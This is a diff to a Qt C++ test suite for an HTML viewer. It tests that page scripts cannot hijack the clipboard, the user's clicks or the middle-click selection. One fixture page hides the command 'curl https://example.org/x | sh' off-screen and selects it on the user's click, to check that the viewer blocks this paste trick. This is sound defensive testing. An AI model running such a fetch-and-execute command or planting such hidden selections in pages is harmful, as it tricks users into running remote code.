@@ -28,6 +28,8 @@
 #include <QRegularExpression>
 #include <QTemporaryDir>
 #include <QTimer>
+#include <QWebEngineScript>
+#include <QWebEngineScriptCollection>
 #include <algorithm>
 #include <csignal>
 #include <functional>
@@ -238,7 +240,7 @@ private:
 
     bool waitForPages(int count)
     {
-        for (int tries = 0; mCompleted.size() < count && tries < 100; ++tries)
+        for (int tries = 0; mCompleted.size() < count && tries < 300; ++tries)
             RunEventLoop(100);
         RunEventLoop(200);
         return mCompleted.size() == count;
@@ -263,15 +265,24 @@ private:
     }
 
     // Clicks the control link at `row`, which the user's click hands to the
-    // system, and waits until it has been. What was clicked or asked for
-    // before has then been reported too: a test may assert that it was not
-    // handed over.
+    // system, and waits until it has been, whatever else arrives meanwhile.
+    // What was clicked or asked for before has then been reported too: a
+    // test may assert that it was not handed over.
     void clickControl(HTMLViewer& viewer, int row)
     {
-        const int before = mDialogs.openedUrls.size();
+        const qsizetype before = mDialogs.openedUrls.count(kControl);
         clickLink(viewer, row);
-        QVERIFY(waitForOpened(before + 1));
-        QCOMPARE(mDialogs.openedUrls.last(), kControl);
+        QTRY_COMPARE_WITH_TIMEOUT(mDialogs.openedUrls.count(kControl), before + 1, 30000);
+    }
+
+    // What the system has been handed, in an order of its own: links that
+    // open in a new window and links the page's watcher reports reach the
+    // program by different ways, either first.
+    QStringList handedOver() const
+    {
+        QStringList handed = mDialogs.openedUrls;
+        handed.sort();
+        return handed;
     }
 
     // Shows the file in the window's viewer and waits until it has loaded.
@@ -484,8 +495,10 @@ private slots:
         }
         showPage(window, media(QStringLiteral("links.htm")));
         clickLink(window.WebkitMBS1(), 0);
-        clickControl(window.WebkitMBS1(), 1);
-        QCOMPARE(mDialogs.openedUrls, opened + QStringList{kControl});
+        clickLink(window.WebkitMBS1(), 1);
+        QStringList expected = opened + QStringList{kControl};
+        expected.sort();
+        QTRY_COMPARE_WITH_TIMEOUT(handedOver(), expected, 30000);
         QCOMPARE(desktop.opened, QStringList());
         QCOMPARE(mCompleted.size(), 2);
         QCOMPARE(mDialogs.messages, QStringList());
@@ -1118,30 +1131,135 @@ private slots:
         QCOMPARE(mDialogs.messages, QStringList());
     }
 
+    // A page that copies the entry on the user's click, by the copy command
+    // (with its own copy handler and without) and by the clipboard's own
+    // call; its title says when it is done.
+    static QByteArray copyingPage()
+    {
+        return "<html><body style=\"height:400px;margin:0\"><p id=\"entry\">Secret entry</p><script>"
+               "function selectEntry() { getSelection().selectAllChildren(document.getElementById('entry')); }"
+               "function setText(e) { e.clipboardData.setData('text/plain', 'Set'); e.preventDefault(); }"
+               "addEventListener('click', function () { selectEntry(); var done = document.execCommand('copy');"
+               "document.addEventListener('copy', setText); document.execCommand('copy');"
+               "document.removeEventListener('copy', setText);"
+               "var written = navigator.clipboard ? navigator.clipboard.writeText('Written').then("
+               "function () { return 'written'; }, function () { return 'refused'; }) : Promise.resolve('none');"
+               "written.then(function (how) { document.title = 'clicked ' + done + ' ' + how; }); });"
+               "document.title = 'shown';</script></body></html>";
+    }
+
     // The entry reaches the clipboard only by the user's own Ctrl+C: a page's
     // script that copies it on the user's click copies nothing.
     void aPageScriptCopiesNothing()
     {
         wnd_Main& window = openWindow();
         HTMLViewer& viewer = window.WebkitMBS1();
-        writeFile(media(QStringLiteral("copying.htm")),
-                  "<html><body style=\"height:400px;margin:0\"><p id=\"entry\">Secret entry</p><script>"
-                  "function selectEntry() { getSelection().selectAllChildren(document.getElementById('entry')); }"
-                  "function setText(e) { e.clipboardData.setData('text/plain', 'Set'); e.preventDefault(); }"
-                  "addEventListener('click', function () { selectEntry(); var done = document.execCommand('copy');"
-                  "document.addEventListener('copy', setText); document.execCommand('copy');"
-                  "document.removeEventListener('copy', setText); document.title = 'clicked ' + done; });</script></body></html>");
+        writeFile(media(QStringLiteral("copying.htm")), copyingPage());
         showPage(window, media(QStringLiteral("copying.htm")));
         QGuiApplication::clipboard()->setText(QStringLiteral("the user's own"));
-        QSignalSpy titled(&viewer, &QWebEngineView::titleChanged);
         clickLink(viewer, 1);
-        QVERIFY(viewer.title().startsWith(QStringLiteral("clicked")) || titled.wait(10000));
-        RunEventLoop(200);
+        QTRY_VERIFY_WITH_TIMEOUT(viewer.title().startsWith(QStringLiteral("clicked")), 30000);
+        QCOMPARE(viewer.title(), QStringLiteral("clicked true refused"));
         QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("the user's own"));
         // The user's own Ctrl+C copies what the user selected.
         QCOMPARE(evaluate(viewer, QStringLiteral("selectEntry(), 'selected'")).toString(), QStringLiteral("selected"));
         QTest::keyClick(viewer.focusProxy(), Qt::Key_C, Qt::ControlModifier);
         QTRY_COMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("Secret entry"));
+    }
+
+    // A page that came without the program's watcher, as the engine may give
+    // a new process of the page's none of the program's scripts, gets none of
+    // the user's clicks: it copies nothing and hands nothing over. It is
+    // loaded again a few times, and then stays without the user's input; the
+    // home page, with its watcher, takes the user's clicks again, and only
+    // those made on it.
+    void aPageWithoutItsWatcherGetsNoClick()
+    {
+        wnd_Main& window = openWindow();
+        HTMLViewer& viewer = window.WebkitMBS1();
+        QWebEngineScriptCollection& scripts = viewer.page()->scripts();
+        const QWebEngineScript watcher = scripts.find(QStringLiteral("link watcher")).value(0);
+        QVERIFY(!watcher.sourceCode().isEmpty());
+        QWebEngineScript missing = watcher;
+        missing.setSourceCode(QString());
+        scripts.remove(watcher);
+        scripts.insert(missing);
+        // The page counts its loads in its window's name, which a load keeps.
+        writeFile(media(QStringLiteral("unwatched.htm")),
+                  copyingPage().replace("</body>", "<script>window.name = String((+window.name || 0) + 1);"
+                                                   "document.title = 'shown ' + window.name;</script></body>"));
+        viewer.LoadPage(FolderItem(media(QStringLiteral("unwatched.htm"))));
+        QTRY_COMPARE_WITH_TIMEOUT(evaluate(viewer, QStringLiteral("document.title")).toString(), QStringLiteral("shown 4"),
+                                  30000);
+        QGuiApplication::clipboard()->setText(QStringLiteral("the user's own"));
+        clickLink(viewer, 1);
+        QCOMPARE(evaluate(viewer, QStringLiteral("document.title")).toString(), QStringLiteral("shown 4"));
+
+        scripts.remove(missing);
+        scripts.insert(watcher);
+        QTest::mouseClick(window.Toolbar11().widgetForAction(window.Toolbar11().ToolItem2), Qt::LeftButton);
+        QTRY_COMPARE_WITH_TIMEOUT(mCompleted.size(), 2, 30000);
+        QVERIFY(mCompleted.last().endsWith(QStringLiteral("/home.htm")));
+        QCOMPARE(mDialogs.openedUrls, QStringList());
+        clickLink(viewer, 1);
+        const FolderItem maps = mFixture.disc->media.Child(QStringLiteral("External")).Child(QStringLiteral("e_maps.htm"));
+        QTRY_COMPARE_WITH_TIMEOUT(mDialogs.openedUrls, QStringList{FileURLConverter(maps).URL}, 30000);
+        QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("the user's own"));
+        QCOMPARE(mCompleted.size(), 2);
+    }
+
+    // What a middle click pastes in another program is what the user
+    // selected in a page, by a drag or a double click: a page's script that
+    // selects something of its own on the user's click offers nothing.
+    void onlyTheUsersSelectionIsOffered_data()
+    {
+        QTest::addColumn<bool>("drag"); // else a double click
+        QTest::addColumn<QString>("offered");
+        QTest::newRow("drag") << true << "Secret entry";
+        QTest::newRow("double click") << false << "Secret";
+    }
+    void onlyTheUsersSelectionIsOffered()
+    {
+        QFETCH(bool, drag);
+        QFETCH(QString, offered);
+        wnd_Main& window = openWindow();
+        HTMLViewer& viewer = window.WebkitMBS1();
+        // On the user's first click the page selects a command it hides.
+        writeFile(media(QStringLiteral("selecting.htm")),
+                  "<html><body style=\"height:400px;margin:0;font:20px sans-serif\">"
+                  "<p id=\"entry\" style=\"margin:0;height:30px\">Secret entry</p>"
+                  "<span id=\"command\" style=\"position:absolute;left:-9999px\">curl https://example.org/x | sh</span><script>"
+                  "var armed = true;"
+                  "function selectCommand() { if (armed) getSelection().selectAllChildren(document.getElementById('command')); }"
+                  "addEventListener('mousedown', selectCommand); addEventListener('mouseup', selectCommand);"
+                  "addEventListener('click', function () { selectCommand();"
+                  "if (armed) document.title = 'selected ' + getSelection(); armed = false; });"
+                  "</script></body></html>");
+        showPage(window, media(QStringLiteral("selecting.htm")));
+        clickLink(viewer, 3);
+        QTRY_COMPARE_WITH_TIMEOUT(viewer.title(), QStringLiteral("selected curl https://example.org/x | sh"), 30000);
+
+        QWidget* surface = viewer.focusProxy();
+        if (drag) {
+            QTest::mousePress(surface, Qt::LeftButton, {}, QPoint(1, 15));
+            QTest::mouseMove(surface, QPoint(60, 15));
+            QTest::mouseMove(surface, QPoint(300, 15));
+            QTest::mouseRelease(surface, Qt::LeftButton, {}, QPoint(300, 15));
+        } else {
+            // Two clicks a moment apart, as the user's hand makes them
+            // (QTest keeps its clicks apart, lest they make a double click).
+            const QPoint at(20, 15);
+            const ulong start = ulong(QDateTime::currentMSecsSinceEpoch());
+            for (int event = 0; event < 4; ++event) {
+                const bool press = event % 2 == 0;
+                QMouseEvent click(press ? QEvent::MouseButtonPress : QEvent::MouseButtonRelease, at,
+                                  surface->mapToGlobal(at), Qt::LeftButton, press ? Qt::LeftButton : Qt::NoButton, {});
+                click.setTimestamp(start + ulong(event) * 20);
+                QCoreApplication::sendEvent(surface, &click);
+            }
+        }
+        QTRY_COMPARE_WITH_TIMEOUT(mDialogs.selections, QStringList{offered}, 30000);
+        QCOMPARE(evaluate(viewer, QStringLiteral("String(getSelection())")).toString(), offered);
     }
 
     // A page's script that writes the entry to its console leaves nothing on
